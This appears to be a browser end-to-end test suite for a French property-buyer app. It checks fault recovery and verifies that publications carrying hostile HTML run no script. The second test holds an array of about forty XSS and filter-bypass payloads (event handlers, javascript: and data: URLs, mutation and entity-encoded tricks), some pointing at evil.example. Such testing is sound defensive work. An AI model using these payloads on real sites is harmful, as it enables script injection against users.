// Faults turned on in the middle of a session, and publications with hostile HTML, in the
// browser against the sandbox platform: each fault shows its message and a retry recovers
// without reloading the page; no script of a publication runs.
import assert from 'node:assert/strict';
import { after, test } from 'node:test';

import type { Page } from 'playwright-core';

import { closeBrowser, startApp, type AppSession, shown, BUYER, signIn } from './harness.ts';

after(closeBrowser);

const text = (page: Page, value: string | RegExp) =>
  page.getByText(value, { exact: false }).filter({ visible: true });

const SERVER_ERROR = 'Oops, nous rencontrons un problème';
const NO_NETWORK = 'Connexion internet indisponible';

async function journey(run: (app: AppSession) => Promise<void>) {
  const app = await startApp();
  try {
    // A mark on the page: it is still there at the end when the page never reloaded.
    await app.page.evaluate(() => {
      (window as { __samePage?: boolean }).__samePage = true;
    });
    await run(app);
    assert.equal(
      await app.page.evaluate(() => (window as { __samePage?: boolean }).__samePage),
      true,
      'the page reloaded',
    );
  } finally {
    await app.close();
  }
}

const OPEN_ERROR = "Une erreur est survenue a l'ouverture du document";
// The plan of lot B204, in the category "Plans et notices".
const PLAN = { id: 62, category: 52 };
// The feed holds further reloads for 20 s after one has loaded.
const HOLD_OFF_MS = 20000;

/** Waits until `check` holds, polling the sandbox's state. */
async function until(check: () => boolean, what: string, ms = 10000) {
  const end = Date.now() + ms;
  while (!check()) {
    if (Date.now() > end) throw new Error(`timed out waiting for ${what}`);
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
}

test('faults turned on mid-way: each shows its message and recovers by retry, nothing typed is lost', () =>
  journey(async (app) => {
    const { page, sandbox } = app;
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    // The feed's last load, which holds the next one for a while.
    let lastFeedLoad = Date.now();
    page.on('response', (response) => {
      if (response.url().includes('/publications/get_by_user') && response.ok()) {
        lastFeedLoad = Date.now();
      }
    });
    await signIn(page);
    const first = sandbox.state.publications.filter((p) => p.project === 11)[0];
    await shown(page, `publication-card-${first.id}`).waitFor();

    // A message whose send is cut off: kept as failed with its text, sent by a tap.
    await shown(page, 'tab-messages').click();
    await shown(page, 'conversation-92').click();
    await text(page, 'Pouvez-vous me confirmer votre accord avant la fin du mois ?').waitFor();
    sandbox.setFault({ path: 'messages', method: 'POST', kind: 'cut' });
    const content = 'Le carrelage gris me convient, merci.';
    await shown(page, 'chat-input').fill(content);
    await shown(page, 'chat-send').click();
    const failed = page.locator('[data-testid^="bubble-failed-"]').filter({ visible: true });
    await failed.getByText('Non envoyé · Touchez pour renvoyer').waitFor();
    await text(page, content).first().waitFor();
    assert.equal(
      sandbox.state.messages.some((m) => m.content === content),
      false,
    );
    sandbox.clearFaults();
    await text(page, content).click();
    await until(() => sandbox.state.messages.some((m) => m.content === content), 'the resend');
    const sent = sandbox.state.messages.find((m) => m.content === content)!;
    await shown(page, `bubble-${sent.id}`).waitFor();
    assert.equal(await failed.count(), 0);
    await page.evaluate(() => window.__corvale!.NavigationService.goBack());

    // A document whose download answers a proxy's error page: its message, then it opens.
    await shown(page, 'tab-documentsCategories').click();
    await shown(page, `document-category-${PLAN.category}`).click();
    await shown(page, 'screen-documents').waitFor();
    sandbox.setFault({ path: 'secure_media', kind: 'html' });
    await shown(page, `document-item-${PLAN.id}`).click();
    // Under its tile, without a dialog.
    await shown(page, `document-error-${PLAN.id}`).getByText(OPEN_ERROR, { exact: true }).waitFor();
    assert.deepEqual(dialogs, []);
    sandbox.clearFaults();
    const [viewer] = await Promise.all([
      page.context().waitForEvent('page'),
      shown(page, `document-item-${PLAN.id}`).click(),
    ]);
    assert.equal(await viewer.evaluate(() => document.contentType), 'application/pdf');
    await viewer.close();
    await page.evaluate(() => window.__corvale!.NavigationService.goBack());

    // A profile edit whose save is answered by a proxy's error page: its message, the typed
    // values kept, saved by a second press.
    await shown(page, 'tab-other').click();
    await shown(page, 'drawer-menu').getByTestId('drawer-user').click();
    const form = shown(page, 'screen-user');
    await form.getByText('Mes Informations', { exact: true }).waitFor();
    sandbox.setFault({ path: 'users/', method: 'PATCH', kind: 'html' });
    await form.getByTestId('profile-city').fill('Villeurbanne');
    await form.getByTestId('profile-phone').fill('0611223344');
    await form.getByText('Enregistrer', { exact: true }).click();
    await form.getByText(SERVER_ERROR, { exact: false }).waitFor();
    assert.equal(await form.getByTestId('profile-city').inputValue(), 'Villeurbanne');
    assert.equal(await form.getByTestId('profile-phone').inputValue(), '0611223344');
    const buyer = () => sandbox.state.accounts.find((account) => account.email === BUYER)!;
    assert.notEqual(buyer().city, 'Villeurbanne');
    sandbox.clearFaults();
    await form.getByText('Enregistrer', { exact: true }).click();
    await until(() => buyer().city === 'Villeurbanne', 'the saved profile');
    assert.equal(buyer().phone, '0611223344');
    await form.getByText(SERVER_ERROR, { exact: false }).waitFor({ state: 'hidden' });
    await page.evaluate(() => window.__corvale!.NavigationService.goBack());

    // A feed refresh that fails: the banner over the stored feed, its retry reloads it.
    await shown(page, 'tab-photos').click();
    await shown(page, 'screen-photos').waitFor();
    await page.waitForTimeout(Math.max(0, lastFeedLoad + HOLD_OFF_MS + 500 - Date.now()));
    sandbox.setFault({ path: 'publications/', kind: 'status', status: 500 });
    await shown(page, 'tab-home').click();
    const banner = shown(page, 'retry-error-banner');
    await banner.getByText(SERVER_ERROR, { exact: false }).waitFor();
    await shown(page, `publication-card-${first.id}`).waitFor();
    sandbox.clearFaults();
    await banner.getByText('Réessayer', { exact: true }).click();
    await shown(page, 'retry-error-banner').waitFor({ state: 'hidden' });
    await shown(page, `publication-card-${first.id}`).waitFor();

    // The network cut and back: its message while cut, the feed kept, gone once back.
    await page.context().setOffline(true);
    await text(page, NO_NETWORK).first().waitFor();
    await shown(page, `publication-card-${first.id}`).waitFor();
    await page.context().setOffline(false);
    await text(page, NO_NETWORK).first().waitFor({ state: 'hidden' });
    await shown(page, `publication-card-${first.id}`).waitFor();

    // A message sent while the network is cut: kept as failed with its text, sent by a tap
    // once the network is back.
    await shown(page, 'tab-messages').click();
    await shown(page, 'conversation-92').click();
    await shown(page, 'chat-input').waitFor();
    await page.context().setOffline(true);
    const offline = 'Je passerai samedi matin, si possible.';
    await shown(page, 'chat-input').fill(offline);
    await shown(page, 'chat-send').click();
    await failed.getByText('Non envoyé · Touchez pour renvoyer').waitFor();
    await text(page, offline).first().waitFor();
    assert.equal(
      sandbox.state.messages.some((m) => m.content === offline),
      false,
    );
    await page.context().setOffline(false);
    await text(page, offline).first().click();
    await until(() => sandbox.state.messages.some((m) => m.content === offline), 'the resend');
    const resent = sandbox.state.messages.find((m) => m.content === offline)!;
    await shown(page, `bubble-${resent.id}`).waitFor();
    assert.equal(await failed.count(), 0);
    assert.deepEqual(dialogs, []);
  }));

// ---------------------------------------------------------------------------------------
// Hostile publications: every payload tries to leave a mark in its own frame, in the app's
// page, or to reach the app by a message or a navigation.

const MARK =
  'window.__pwned=1;try{parent.__pwned=1}catch(e){};try{top.__pwned=1}catch(e){};parent.postMessage("pwned","*");top.postMessage(JSON.stringify({link:"https://evil.example/pwned"}),"*")';
const MARK_ENCODED = MARK.replace(/./g, (c) => `&#${c.charCodeAt(0)};`);
const MARK_B64 = Buffer.from(`<script>${MARK}</script>`).toString('base64');

const HOSTILE: [family: string, html: string][] = [
  ['script', `<script>${MARK}</script>`],
  ['script', `<SCRIPT type="text/javascript">${MARK}</SCRIPT>`],
  ['script', `<script src="data:text/javascript,${encodeURIComponent(MARK)}"></script>`],
  ['script', `<scr<script>ipt>${MARK}</scr</script>ipt>`],
  ['event handler', `<img src="x" onerror="${MARK}">`],
  ['event handler', `<svg onload="${MARK}"></svg>`],
  ['event handler', `<body onload="${MARK}"><p>corps</p></body>`],
  ['event handler', `<div onmouseover="${MARK}" style="width:100%;height:300px">survol</div>`],
  ['event handler', `<details open ontoggle="${MARK}"><summary>x</summary></details>`],
  ['event handler', `<input autofocus onfocus="${MARK}">`],
  ['event handler', `<video><source onerror="${MARK}"></video>`],
  ['javascript: URL', `<a href="javascript:${MARK}" id="lien">lien</a>`],
  ['javascript: URL', `<a href="jav&#x09;ascript:${MARK_ENCODED}">lien encodé</a>`],
  ['javascript: URL', `<iframe src="javascript:${MARK}"></iframe>`],
  ['javascript: URL', `<img src="javascript:${MARK}">`],
  ['data: URL', `<iframe src="data:text/html;base64,${MARK_B64}"></iframe>`],
  ['data: URL', `<object data="data:text/html;base64,${MARK_B64}"></object>`],
  ['data: URL', `<embed src="data:text/html;base64,${MARK_B64}">`],
  ['data: URL', `<a href="data:text/html;base64,${MARK_B64}">données</a>`],
  [
    'style',
    `<style>@import "javascript:${MARK}";</style><p style="background:url(javascript:${MARK})">s</p>`,
  ],
  ['style', `<div style="width: expression(${MARK})">expr</div>`],
  ['style', `<svg><style><img src=x onerror="${MARK}"></style></svg>`],
  ['form', `<form action="javascript:${MARK}"><button id="envoyer">Envoyer</button></form>`],
  ['form', `<form><button formaction="javascript:${MARK}">go</button></form>`],
  [
    'form',
    `<form action="https://evil.example/"><input name="x"></form><button form="f" formaction="javascript:${MARK}">b</button>`,
  ],
  ['base', `<base href="javascript:${MARK}//"><a href="/chemin">relatif</a>`],
  ['base', `<base href="https://evil.example/"><script src="/x.js"></script>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${MARK}">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${MARK_B64}">`],
  ['nested frame', `<iframe srcdoc="<script>${MARK.replace(/"/g, '&quot;')}</script>"></iframe>`],
  [
    'nested frame',
    `<iframe src="https://evil.example/"></iframe><frameset><frame src="javascript:${MARK}"></frameset>`,
  ],
  [
    'mutation',
    `<noscript><p title="</noscript><img src=x onerror=${MARK.replace(/[ "]/g, '')}>"></noscript>`,
  ],
  ['mutation', `<svg></p><style><a id="</style><img src=1 onerror=${MARK.replace(/[ "]/g, '')}>">`],
  [
    'mutation',
    `<math><mtext><table><mglyph><style><img src=x onerror="${MARK}"></style></mglyph></table></mtext></math>`,
  ],
  [
    'mutation',
    `<template><script>${MARK}</script></template><textarea></textarea><img src=x onerror="${MARK}">`,
  ],
  [
    'mutation',
    `<xmp><img src=x onerror="${MARK}"></xmp><listing><img src=x onerror="${MARK}"></listing>`,
  ],
  ['entity-encoded', `&lt;script&gt;${MARK}&lt;/script&gt;`],
  ['entity-encoded', `<img src=x &#111;nerror="${MARK}">`],
  [
    'entity-encoded',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${MARK_ENCODED}">codé</a>`,
  ],
  ['entity-encoded', `<img src=x onerror="&#119;indow.__pwned=1">`],
  ['entity-encoded', `<a href="javascript&colon;${MARK}">colon</a>`],
];

/** What the frames of the page show: marks left in them, frames that could not be read. */
async function framesSeen(page: Page) {
  const marks: string[] = [];
  const unread: string[] = [];
  let read = 0;
  for (const frame of page.frames()) {
    if (frame === page.mainFrame()) continue;
    const seen = await frame
      .evaluate(() => ({
        mark: (window as { __pwned?: unknown }).__pwned,
        text: document.body?.innerText ?? '',
      }))
      .catch(() => null);
    if (!seen) {
      // A frame that cannot be read could hide a mark: a failure, unless it is gone.
      if (!frame.isDetached()) unread.push(frame.url());
      continue;
    }
    if (seen.text.includes('avant')) read += 1;
    if (seen.mark !== undefined) marks.push(frame.url());
  }
  return { marks, unread, read };
}

test(`publications with hostile HTML (${HOSTILE.length} patterns) run no script in the web view`, () =>
  journey(async (app) => {
    const { page, sandbox } = app;
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    // A window opened from a publication (a link the buyer taps opens outside the app) is
    // checked like a frame: no mark, no script or data address in it.
    const opened: Promise<string | null>[] = [];
    page.context().on('page', (other) =>
      opened.push(
        (async () => {
          await other.waitForLoadState().catch(() => undefined);
          const url = other.url();
          const mark = await other
            .evaluate(() => (window as { __pwned?: unknown }).__pwned)
            .catch(() => undefined);
          await other.close().catch(() => undefined);
          return mark !== undefined || /^(javascript|data):/i.test(url) ? url : null;
        })(),
      ),
    );
    // The app's page notes every message posted to it that names the payload.
    await page.evaluate(() => {
      const seen: unknown[] = [];
      (window as { __messages?: unknown[] }).__messages = seen;
      window.addEventListener('message', (event) => {
        if (String(event.data).includes('pwned')) seen.push(event.data);
      });
    });
    // A few payloads to a publication, in groups that a page shows at once; a mutation
    // payload alone (an unclosed element of it could hide the payloads after it).
    const groups: [string, string][][] = HOSTILE.filter(([family]) => family === 'mutation').map(
      (one) => [one],
    );
    const others = HOSTILE.filter(([family]) => family !== 'mutation');
    for (let index = 0; index < others.length; index += 6)
      groups.push(others.slice(index, index + 6));
    const ids = sandbox.addPublications(
      groups.map((group, index) => ({
        title: `Piégée ${index + 1}`,
        description: group.map(([, html]) => `<p>avant</p>${html}<p>après</p>`).join('\n'),
      })),
    );
    await signIn(page);
    await shown(page, `publication-card-${ids[0]}`).waitFor();
    const appUrl = page.url();

    for (const id of ids) {
      await page.evaluate(
        (publication) =>
          window.__corvale!.NavigationService.navigate('publication', { id: publication }),
        id,
      );
      await shown(page, 'screen-publication').waitFor();
      await page.locator('iframe[title="contenu"]').first().waitFor({ state: 'attached' });
      // Give every handler its chance: focus, hover, clicks on links and buttons.
      await page.waitForTimeout(400);
      for (const frame of page.frames()) {
        if (frame === page.mainFrame()) continue;
        for (const selector of ['a', 'button', 'div[onmouseover]', 'summary']) {
          for (const element of await frame.$$(selector).catch(() => [])) {
            await element.click({ timeout: 300, force: true }).catch(() => undefined);
            await element.hover({ timeout: 300, force: true }).catch(() => undefined);
          }
        }
      }
      await page.waitForTimeout(300);

      const { marks, unread, read } = await framesSeen(page);
      // The page itself was read (so a mark in it would have been seen).
      assert.ok(read >= 1, `the page of publication ${id} was not found`);
      assert.deepEqual(marks, [], `a payload of publication ${id} ran`);
      assert.deepEqual(unread, [], `frames of publication ${id} could not be read`);
      const ran = (await Promise.all(opened)).filter((url) => url !== null);
      assert.deepEqual(ran, [], `a payload of publication ${id} ran in a window it opened`);
      assert.equal(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned), undefined);
      assert.deepEqual(
        await page.evaluate(() => (window as { __messages?: unknown[] }).__messages),
        [],
      );
      assert.equal(
        page.url().split('#')[0].startsWith(appUrl.split('/').slice(0, 3).join('/')),
        true,
      );
      assert.deepEqual(dialogs, []);
    }

    // The check itself: a payload in a frame with no filter is seen.
    await page.evaluate(
      (mark) => {
        const frame = document.createElement('iframe');
        frame.srcdoc = `<p>avant</p><img src=x onerror="${mark}">`;
        document.body.appendChild(frame);
      },
      MARK.replace(/"/g, '&quot;'),
    );
    await page.waitForTimeout(300);
    const control = await framesSeen(page);
    assert.equal(control.marks.length, 1, 'an unfiltered payload was not seen');
  }));
